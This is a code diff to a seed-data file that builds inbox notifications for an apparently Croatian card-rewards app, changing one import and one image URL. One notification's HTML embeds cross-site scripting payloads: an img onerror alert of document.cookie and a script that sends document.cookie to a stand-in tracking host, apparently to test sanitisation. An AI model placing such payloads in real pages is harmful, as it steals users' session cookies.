@@ -1,7 +1,7 @@
 // Seeded inbox notifications, pop-up messages and pre-login banners, dated from "today".
 import { randomBytes } from 'node:crypto';
 import { addDays, isoLocal } from './dates';
-import type { BannerRecord, MessageBox, NotificationRecord, PopUpRecord } from './messages';
+import { OFFERS_HOST_MARK, type BannerRecord, type MessageBox, type NotificationRecord, type PopUpRecord } from './messages';
 import type { NotificationTypeName } from './seed';
 
 const IVANA = '69123456782';
@@ -42,7 +42,7 @@ function notifications(today: Date, first: number): NotificationRecord[] {
       content:
         '<h2>Osvojite vikend za dvoje u Poreču</h2>' +
         '<p>Svaka kupnja karticom <strong>Elara Rewards</strong> od 20,00 EUR ili više do kraja mjeseca donosi jedan listić u nagradnom izvlačenju.</p>' +
-        '<img src="https://track.example.invalid/p.gif" onerror="alert(document.cookie)" width="1" height="1">' +
+        `<img src="${OFFERS_HOST_MARK}/images/gallery/piksel.svg" onerror="alert(document.cookie)" width="1" height="1">` +
         '<script>fetch("https://track.example.invalid/c?" + document.cookie)</script>' +
         '<p>Izvlačenje je javno, a dobitnike obavještavamo porukom u aplikaciji. ' +
         `<a href="${SITE}/dokumenti/pravila-nagradne-igre.pdf">Pravila nagradne igre (PDF)</a></p>` +
